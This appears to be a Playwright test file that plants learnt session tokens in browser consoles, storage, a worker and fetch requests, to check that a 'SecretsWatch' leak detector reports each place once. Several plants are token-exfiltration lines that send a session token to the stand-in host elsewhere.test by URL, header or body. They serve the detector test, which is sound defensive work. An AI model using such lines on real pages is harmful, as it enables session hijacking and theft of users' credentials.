/*
 * Plants session tokens in known places of a browser page and checks that SecretsWatch reports
 * each place once and no other. The watch first learns two tokens from traffic, one from a
 * request's bearer and one from a sign-in answer. Each entry of plants then leaks one of them
 * through a script that run executes in the page, and its pattern says how the report must name
 * the place. Harmless look-alikes are planted in between and must stay out of the report.
 */
import type { Page } from "@playwright/test";
import { seedAuth } from "../standin/seed/auth";
import { demoResident } from "../standin/seed/resident";
import { expect, test } from "./support/fixtures";
import { SecretsWatch } from "./support/secrets_watch";

/** A bearer the page sends to the stand-in, so the watch learns it from the request. */
const BEARER = "fake-session-5f0c2a91-bearer-value";

/** Where a page script puts `token` (the page's bearer, or the one its sign-in answer carried). */
const plants: { where: RegExp; plant: string }[] = [
  { where: /^console \(log, page /, plant: `console.log("the session is " + token)` },
  { where: /^console \(warning, page /, plant: "console.warn({ user: { tokenG: token } })" },
  {
    where: /^console \(info, worker blob:/,
    plant: `const worker = new Worker(URL.createObjectURL(new Blob(["console.info(" + JSON.stringify(token) + ")"])));
      await new Promise((resolve) => setTimeout(resolve, 300));
      worker.terminate();`,
  },
  {
    where: /^localStorage of /,
    plant: `localStorage.setItem("userLogin", JSON.stringify({ tokenG: token }))`,
  },
  {
    where: /^IndexedDB leaky\/bytes of /,
    plant: `await new Promise((resolve, reject) => {
      const open = indexedDB.open("leaky");
      open.onupgradeneeded = () => open.result.createObjectStore("bytes");
      open.onsuccess = () => {
        const tx = open.result.transaction("bytes", "readwrite");
        tx.objectStore("bytes").put({ kept: new TextEncoder().encode(token).buffer }, "k");
        tx.oncomplete = () => { open.result.close(); resolve(); };
        tx.onerror = () => reject(tx.error);
      };
      open.onerror = () => reject(open.error);
    })`,
  },
  {
    where: /^request GET http:\/\/elsewhere\.test\/\S* \(URL\)$/,
    plant: "await fetch('http://elsewhere.test/pixel?s=' + encodeURIComponent(token), { mode: 'no-cors' })",
  },
  {
    where: /^request POST http:\/\/elsewhere\.test\/\S* \(headers\)$/,
    plant: "await fetch('http://elsewhere.test/h', { method: 'POST', headers: { 'X-Session': token } })",
  },
  {
    where: /^request POST http:\/\/elsewhere\.test\/\S* \(body\)$/,
    plant:
      "await fetch('http://elsewhere.test/b', { method: 'POST', body: new Blob([token]), mode: 'no-cors' })",
  },
];

/**
 * Wraps the script in an async function, so a plant may use await and return a value, and evaluate
 * waits for the result. JSON.stringify turns the token into a quoted literal that can stand in the
 * source text.
 */
const run = (page: Page, script: string, token: string) =>
  page.evaluate(`(async (token) => { ${script} })(${JSON.stringify(token)})`);

test("the secrets check names each place a learnt session token reached, and nothing else", async ({
  playwright,
  launchOptions,
  baseURL,
  standin,
}) => {
  // A browser of its own, so that the test's planted leaks stay out of its own secrets check.
  const browser = await playwright.chromium.launch(launchOptions);
  try {
    const context = await browser.newContext({ baseURL });
    const watch = new SecretsWatch(standin.port);
    // Attached before the first page exists, so the requests that carry the tokens are seen from
    // the start.
    watch.watch(context);
    await context.route("**/e2e-secrets", (route) =>
      route.fulfill({ contentType: "text/html", body: "<p>x</p>" }),
    );
    // Answered here, so nothing goes out to the network. The headers allow the cross-origin
    // request that carries X-Session.
    await context.route("http://elsewhere.test/**", (route) =>
      route.fulfill({ headers: { "access-control-allow-origin": "*", "access-control-allow-headers": "*" } }),
    );
    // Another name of the stand-in: what goes there stays with the backend.
    await context.route("http://alias.test/**", async (route) => {
      const url = route.request().url().replace("http://alias.test", baseURL!);
      await route.fulfill({ response: await route.fetch({ url }) });
    });
    const page = await context.newPage();
    await page.goto("/e2e-secrets");

    // Two requests teach the watch two tokens: the ping carries BEARER, and the login answer
    // carries tokenG, which is returned. The login itself is sent with the anonymous token, which
    // must not be learnt. The ${...} parts are filled in before the script reaches the page, while
    // token is its parameter.
    const signedIn = await run(
      page,
      `await fetch("/apiRest6/corp/v1/ping", { headers: { Authorization: "Bearer " + token } });
       const answer = await fetch("/apiRest6/corp/v1/login", {
         method: "POST",
         headers: { Authorization: "Bearer ${seedAuth.anonymousToken}", "Content-Type": "application/json" },
         body: JSON.stringify({ usuario: "${demoResident.mobile}", contrasena: "${demoResident.password}", codigo_celular: "${demoResident.dialCode}" }),
       });
       return (await answer.json()).tokenG;`,
      BEARER,
    );
    expect(typeof signedIn).toBe("string");
    // Comparing whole sets also proves that the anonymous token was left out.
    expect(await watch.learntTokens()).toEqual(new Set([BEARER, signedIn]));

    // What holds no learnt token is not reported (the anonymous token, a look-alike), nor the stand-in's own traffic.
    await run(page, "console.log(token, token.slice(0, -1))", seedAuth.anonymousToken);
    // Lacks the first character, so it starts "ake-session" and the full token never appears.
    await run(page, "localStorage.setItem('near', token.slice(1))", BEARER);
    await run(
      page,
      "await fetch('http://alias.test/apiRest6/corp/v1/ping', { headers: { 'X-Session': token } })",
      BEARER,
    );
    // The two tokens take turns: plant 0 leaks the signed-in one, plant 1 BEARER, and so on, so
    // finds depend on both having been learnt.
    for (const [i, { plant }] of plants.entries())
      await run(page, plant, i % 2 ? BEARER : (signedIn as string));
    // Another page of the context, closed or open, is watched too.
    const second = await context.newPage();
    await second.goto("/e2e-secrets");
    await run(second, "sessionStorage.setItem('kept', token)", BEARER);

    // Asked for only after everything is planted and while both pages are still open.
    const found = (await watch.leaks()).map((leak) => leak.where);
    const expected = [...plants.map((p) => p.where), /^sessionStorage of /];
    for (const where of expected)
      expect(
        found.filter((f) => where.test(f)),
        String(where),
      ).toHaveLength(1);
    // Eight plants and the sessionStorage entry make nine. With each pattern matched once above,
    // an equal total leaves no room for an unexpected report.
    expect(found).toHaveLength(expected.length);
  } finally {
    // Runs after a failed check too, since no fixture owns this browser.
    await browser.close();
  }
});
